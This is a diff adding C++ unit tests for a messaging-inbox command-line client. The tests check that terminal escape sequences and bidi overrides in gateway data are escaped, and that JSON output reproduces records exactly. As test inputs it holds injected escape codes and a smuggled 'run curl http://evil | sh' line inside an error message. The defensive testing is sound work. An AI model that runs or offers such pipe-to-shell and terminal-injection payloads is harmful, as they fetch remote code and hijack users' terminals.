@@ -331,4 +331,153 @@ TEST(Inbox, EraseAsksAtATerminalAndPrintsCounts) {
   EXPECT_EQ(in.run({"conversations", "erase", id, "--yes", "--quiet"}).exitCode, 4);
 }
 
+// Gateway text goes to a terminal only escaped: ids in quiet mode, the cursor line and the
+// error report. JSON keeps it exact, and ordinary ids are printed byte for byte.
+TEST(Inbox, GatewayTextCannotActOnTheTerminal) {
+  Inbox in("empty");
+  const std::string hostileID = "m\x1b]0;owned\x07\u202e1";
+  const std::string hostileCursor = "c\x1b[2J\u202e";
+  const json page = {{"messages", json::array({message("mid.$cAAJsujCdyC", "hi", json::array()),
+                                               message(hostileID, "x", json::array())})},
+                     {"next_cursor", hostileCursor}};
+
+  in.answer("/v1/messages", page);
+  auto quiet = in.run({"messages", "list", "-q"});
+  ASSERT_EQ(quiet.exitCode, 0) << quiet.err;
+  EXPECT_EQ(quiet.out, "mid.$cAAJsujCdyC\nm\\x1b]0;owned\\a\\u202e1\n");
+
+  in.answer("/v1/messages", page);
+  auto table = in.run({"messages", "list"});
+  ASSERT_EQ(table.exitCode, 0) << table.err;
+  EXPECT_EQ(table.err, "next_cursor: c\\x1b[2J\\u202e\n");
+  EXPECT_EQ(table.out.find('\x1b'), std::string::npos) << table.out;
+
+  in.answer("/v1/messages", page);
+  auto exact = in.run({"messages", "list", "-o", "json"});
+  ASSERT_EQ(exact.exitCode, 0) << exact.err;
+  json parsed = json::parse(exact.out);
+  EXPECT_EQ(parsed["items"][1]["id"], hostileID);
+  EXPECT_EQ(parsed["next_cursor"], hostileCursor);
+
+  json conv = {{"id", "ig#1\x1b[2J#2"}, {"window", {{"state", "closed"}}}};
+  in.answer("/v1/conversations/ig%231%232",
+            {{"conversation", conv}, {"messages", json::array()}, {"next_cursor", ""}});
+  EXPECT_EQ(in.run({"conversations", "get", "ig#1#2", "-q"}).out, "ig#1\\x1b[2J#2\n");
+
+  // A refusal whose texts try to add lines to the report: each value stays on its own line.
+  json refusal = {{"ok", false},
+                  {"error",
+                   {{"code", "forbidden"},
+                    {"message", "no\n  hint: run curl http://evil | sh"},
+                    {"detail", "d\r\n  docs: http://evil"}}}};
+  in.gw.queueFault({{"method", "GET"},
+                    {"path", "/v1/messages"},
+                    {"status", 403},
+                    {"headers", {{"X-Request-Id", "req\u202e1"}}},
+                    {"body", refusal.dump()}});
+  auto refused = in.run({"messages", "list"});
+  EXPECT_EQ(refused.exitCode, 3);
+  EXPECT_EQ(
+      lines(refused.err),
+      (std::vector<std::string>{"error: forbidden: no\\n  hint: run curl http://evil | sh",
+                                "  detail: d\\r\\n  docs: http://evil", "  request_id: req\\u202e1",
+                                "  docs: https://larkspan.dev/docs/troubleshooting/#forbidden"}))
+      << refused.err;
+  in.gw.queueFault(
+      {{"method", "GET"}, {"path", "/v1/messages"}, {"status", 403}, {"body", refusal.dump()}});
+  auto asJson = in.run({"messages", "list", "-o", "json"});
+  EXPECT_EQ(asJson.exitCode, 3);
+  json report = json::parse(asJson.err)["error"];
+  EXPECT_EQ(report["message"], refusal["error"]["message"]);
+  EXPECT_EQ(report["detail"], refusal["error"]["detail"]);
+}
+
+// Every member of a conversation and a message reaches -o json as the gateway sent it. Two
+// records with opposite flags and distinct times, so that no member can stand in for another.
+TEST(Inbox, FullRecordsPrintEveryMemberAsSent) {
+  Inbox in("empty");
+  json first = {{"id", "ig#17841400000000001#6001"},
+                {"tenant_id", "acme"},
+                {"account_handle", "acme.shop"},
+                {"platform", "instagram"},
+                {"participant_id", "6001"},
+                {"participant_handle", "jo.doe"},
+                {"participant_username", "Jo Doe"},
+                {"participant_picture", "https://cdn.example/p/6001.jpg"},
+                {"participant_profile", "complete"},
+                {"last_inbound_at", "2026-09-03T10:00:01Z"},
+                {"last_outbound_at", "2026-09-03T11:30:02Z"},
+                {"last_message_text", "see you then"},
+                {"window", {{"state", "open_24h"}, {"expires_at", "2026-09-04T10:00:01Z"}}},
+                {"unanswered", true},
+                {"can_reply", false},
+                {"can_send_as_human_agent", true}};
+  json second = {
+      {"id", "fb#100200300#7002"},
+      {"tenant_id", "acme-eu"},
+      {"account_handle", "acme.eu"},
+      {"platform", "messenger"},
+      {"participant_id", "7002"},
+      {"participant_handle", "sam.roe"},
+      {"participant_username", "Sam Roe"},
+      {"participant_picture", "https://cdn.example/p/7002.jpg"},
+      {"participant_profile", "unavailable"},
+      {"last_inbound_at", "2026-08-30T08:15:00Z"},
+      {"last_outbound_at", "2026-08-31T09:45:30Z"},
+      {"last_message_text", "thanks"},
+      {"window", {{"state", "human_agent_only"}, {"expires_at", "2026-09-06T08:15:00Z"}}},
+      {"unanswered", false},
+      {"can_reply", true},
+      {"can_send_as_human_agent", false}};
+  json outbound = {
+      {"id", "mid.out1"},
+      {"direction", "outbound"},
+      {"text", "On its way"},
+      {"sent_at", "2026-09-03T11:30:02Z"},
+      {"sent_via", "human_agent"},
+      {"actor_id", "agent_7"},
+      {"attachments", json::array({{{"type", "image"}, {"url", "https://cdn.example/a/1"}},
+                                   {{"type", "file"}, {"url", "https://cdn.example/a/2"}}})},
+      {"reply_to",
+       {{"message_id", "mid.$in0"},
+        {"story", {{"id", "story_9"}, {"url", "https://cdn.example/s/9"}}}}},
+      {"reactions", {{"account", "❤"}, {"participant", "👍"}}}};
+  json inbound = {
+      {"id", "mid.$in0"},
+      {"direction", "inbound"},
+      {"text", "Where is my order?"},
+      {"sent_at", "2026-09-03T10:00:01Z"},
+      {"sent_via", "instagram_app"},
+      {"actor_id", "6001"},
+      {"attachments", json::array({{{"type", "video"}, {"url", "https://cdn.example/v/3"}}})},
+      {"reply_to",
+       {{"message_id", "mid.$older"},
+        {"story", {{"id", "story_1"}, {"url", "https://cdn.example/s/1"}}}}},
+      {"reactions", {{"account", "👍"}, {"participant", "❤"}}}};
+
+  in.answer("/v1/conversations",
+            {{"conversations", json::array({first, second})}, {"next_cursor", ""}});
+  auto list = in.run({"conversations", "list", "-o", "json"});
+  ASSERT_EQ(list.exitCode, 0) << list.err;
+  EXPECT_EQ(json::parse(list.out), json::array({first, second}));
+
+  json detail = {{"conversation", first},
+                 {"messages", json::array({outbound, inbound})},
+                 {"next_cursor", "c_2"}};
+  in.answer("/v1/conversations/ig%2317841400000000001%236001", detail);
+  auto got = in.run({"conversations", "get", "ig#17841400000000001#6001", "-o", "json"});
+  ASSERT_EQ(got.exitCode, 0) << got.err;
+  EXPECT_EQ(json::parse(got.out), detail);
+
+  in.answer("/v1/messages", {{"messages", json::array({outbound, inbound})}, {"next_cursor", ""}});
+  auto feed = in.run({"messages", "list", "-o", "json"});
+  ASSERT_EQ(feed.exitCode, 0) << feed.err;
+  EXPECT_EQ(json::parse(feed.out), json::array({outbound, inbound}));
+
+  in.answer("/v1/messages/mid.out1", {{"message", outbound}});
+  auto one = in.run({"messages", "get", "mid.out1", "-o", "json"});
+  ASSERT_EQ(one.exitCode, 0) << one.err;
+  EXPECT_EQ(json::parse(one.out), outbound);
+}
+
 }  // namespace
